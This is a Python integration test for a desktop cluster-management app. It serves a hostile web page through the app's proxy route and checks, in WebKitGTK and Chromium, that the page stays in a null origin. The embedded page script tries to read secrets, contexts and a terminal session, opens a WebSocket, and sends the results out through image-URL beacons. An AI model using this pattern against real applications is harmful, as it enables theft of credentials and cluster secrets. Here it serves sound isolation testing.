#!/usr/bin/env python3
"""A page that a workload of one cluster serves, opened through the service's proxy route in the
real application's browser pane (WebKitGTK, under Xvfb), and then in Chromium.

The page renders and its script runs, but in an origin of its own: its reads of the service's
contexts, of another cluster's secrets and of a terminal session are refused by the service,
and its WebSocket to the service is refused too. Nothing of it reaches the other cluster. The
page reports what it saw by loading images from the workload's own server.

Usage: hostile_page_test.py <zephranox executable> <zephranox-operator executable> [screenshot dir]
The application's page reaches its companions on the fixed ports 4688 and 4689, so CTest runs
this in a network namespace of its own (desktop/test/private_network.sh).
"""
import http.server
import os
import struct
import subprocess
import sys
import threading
import traceback
import urllib.parse
import zlib

sys.path.insert(0, os.path.join(os.path.dirname(os.path.abspath(__file__)), ".."))
from zxtest import FAILURES, check, read_text, wait_until  # noqa: E402
from home_smoke_test import AppRun, fake_requests, seed, smoke_main  # noqa: E402
import xwatch  # noqa: E402

SHOTS = os.path.abspath(sys.argv[3]) if len(sys.argv) > 3 else None
SERVICE = "http://127.0.0.1:4688"
PROXIED = SERVICE + "/api/v1/clusters/dev-cluster/api/v1/namespaces/default/services/web:80/proxy/"
SECRETS = "/api/v1/namespaces/default/secrets"

PAGE = """<!doctype html>
<html><head><title>web</title></head>
<body style="background:#fff3c4;font:32px sans-serif">
<h1 id="welcome">Welcome to web</h1>
<script>
const report = (what, value) => {
  new Image().src = REPORT + "/report?" + encodeURIComponent(what) + "=" + encodeURIComponent(value);
};
report("origin", String(self.origin));
report("shown", document.getElementById("welcome").getBoundingClientRect().height > 0);
const reads = {
  contexts: "/api/v1/contexts",
  secrets: "/api/v1/clusters/prod-eu/api/v1/namespaces/default/secrets",
  terminal: "/api/v1/terminal",
};
for (const [what, path] of Object.entries(reads)) {
  fetch(path).then(r => r.text().then(t => report(what, "read " + r.status + " " + t.slice(0, 300))),
                   e => report(what, "refused"));
}
const ws = new WebSocket("ws://" + location.host + "/wsMultiplexer");
ws.onopen = () => report("socket", "open");
ws.onerror = () => report("socket", "refused");
</script>
</body></html>
"""


class Workload:
    """The workload's own server: the page, and what the page reports."""

    def __init__(self):
        self.reports = {}
        owner = self

        class Handler(http.server.BaseHTTPRequestHandler):
            def log_message(self, *a):
                pass

            def do_GET(self):
                url = urllib.parse.urlparse(self.path)
                if url.path == "/report":
                    for k, v in urllib.parse.parse_qsl(url.query):
                        owner.reports[k] = v
                    self.send_response(204)
                    self.end_headers()
                    return
                body = PAGE.replace("REPORT", repr(owner.origin)).encode()
                self.send_response(200)
                self.send_header("Content-Type", "text/html; charset=utf-8")
                self.send_header("Content-Length", str(len(body)))
                self.end_headers()
                self.wfile.write(body)

        self.server = http.server.ThreadingHTTPServer(("127.0.0.1", 0), Handler)
        self.origin = "http://127.0.0.1:%d" % self.server.server_address[1]
        threading.Thread(target=self.server.serve_forever, daemon=True).start()

    def stop(self):
        self.server.shutdown()


def screen_png(frame):
    """The frame as an RGB PNG."""
    rows = b"".join(b"\x00" + bytes(c for x in range(frame.width) for c in frame.pixel(x, y))
                    for y in range(frame.height))
    chunk = lambda kind, data: (struct.pack(">I", len(data)) + kind + data +
                                struct.pack(">I", zlib.crc32(kind + data) & 0xffffffff))
    return (b"\x89PNG\r\n\x1a\n" +
            chunk(b"IHDR", struct.pack(">IIBBBBB", frame.width, frame.height, 8, 2, 0, 0, 0)) +
            chunk(b"IDAT", zlib.compress(rows)) + chunk(b"IEND", b""))


def expect_contained(workload, browser):
    """The page's script ran and reported: it showed, in an origin of its own, and read nothing."""
    wanted = ("origin", "shown", "contexts", "secrets", "terminal", "socket")
    check(wait_until(lambda: all(k in workload.reports for k in wanted), timeout=30),
          "%s: the page's script ran and reported: %r" % (browser, workload.reports))
    r = dict(workload.reports)
    check(r.get("shown") == "true", "%s: the page itself shows" % browser)
    check(r.get("origin") == "null", "%s: the page runs in an origin of its own: %r" % (browser, r.get("origin")))
    for what in ("contexts", "secrets", "terminal"):
        check(r.get(what) == "refused", "%s: the page cannot read %s: %r" % (browser, what, r.get(what)))
    check(r.get("socket") == "refused", "%s: the page's WebSocket is refused: %r" % (browser, r.get("socket")))


def run():
    app = AppRun("zx-hostile-page-")
    workload = Workload()
    driver = None
    try:
        seed(app.api_url,
             "apiVersion: v1\nkind: Service\nmetadata:\n  name: web\n  namespace: default\n"
             "  annotations: {fake.zx/proxy-target: '%s'}\nspec: {ports: [{port: 80}]}\n---\n"
             "apiVersion: v1\nkind: Secret\nmetadata: {name: db, namespace: default}\n"
             "data: {password: aHVudGVyMg==}\n" % workload.origin)
        driver = app.start()
        before = len(fake_requests(app.api_url, SECRETS))

        created = driver.invoke("create_browser_webview", {"sessionId": "web", "initialUrl": PROXIED,
                                                           "x": 40, "y": 60, "width": 900, "height": 500})
        check(created[0] == "ok", "a browser pane opens the proxied page: %r" % (created,))
        expect_contained(workload, "WebKitGTK")

        # The service refused the reads itself: they never went to the other cluster.
        check(len(fake_requests(app.api_url, SECRETS)) == before,
              "no request for the secrets reached the cluster")
        # Refused requests are counted in the error log (one line a second per cause), not one
        # request-log line each.
        error_log = os.path.join(app.log_dir, "operator-error.log")
        refused = wait_until(lambda: [line for line in read_text(error_log).splitlines()
                                      if '"request refused"' in line and '"status":"403"' in line], timeout=10)
        check(refused, "the service refused the page's reads with 403")

        # The pane is a window of its own, apart from the page WebDriver sees: the X server's
        # own pixels show it, in the page's background colour.
        screen = xwatch.Display(app.env["DISPLAY"])
        try:
            frame = wait_until(lambda: (lambda f: f if f and f.pixel(490, 460) == (255, 243, 196) else None)(
                screen.grab(screen.root)), timeout=10)
            check(frame is not None, "the pane shows the page on the screen")
            if frame and SHOTS:
                os.makedirs(SHOTS, exist_ok=True)
                path = os.path.join(SHOTS, "hostile-page.png")
                with open(path, "wb") as f:
                    f.write(screen_png(frame))
                print("screenshot:", path)
        finally:
            screen.close()
        driver.invoke("close_browser_webview", {"sessionId": "web"})

        # The same page in Chromium, where the user may open the address too.
        workload.reports.clear()
        chromium = subprocess.Popen(["chromium", "--headless", "--no-sandbox", "--disable-gpu",
                                     "--user-data-dir=" + os.path.join(app.tmp, "chromium"),
                                     "--virtual-time-budget=10000", "--dump-dom", PROXIED],
                                    stdout=subprocess.PIPE, stderr=subprocess.DEVNULL)
        try:
            dom = chromium.communicate(timeout=60)[0].decode(errors="replace")
        except subprocess.TimeoutExpired:
            chromium.kill()
            dom = chromium.communicate()[0].decode(errors="replace")
        check("Welcome to web" in dom, "Chromium shows the page")
        expect_contained(workload, "Chromium")
        check(len(fake_requests(app.api_url, SECRETS)) == before,
              "no request for the secrets reached the cluster from Chromium either")
    except Exception:
        traceback.print_exc()
        FAILURES.append("exception")
    finally:
        workload.stop()
    return app.close()


if __name__ == "__main__":
    sys.exit(smoke_main(run))
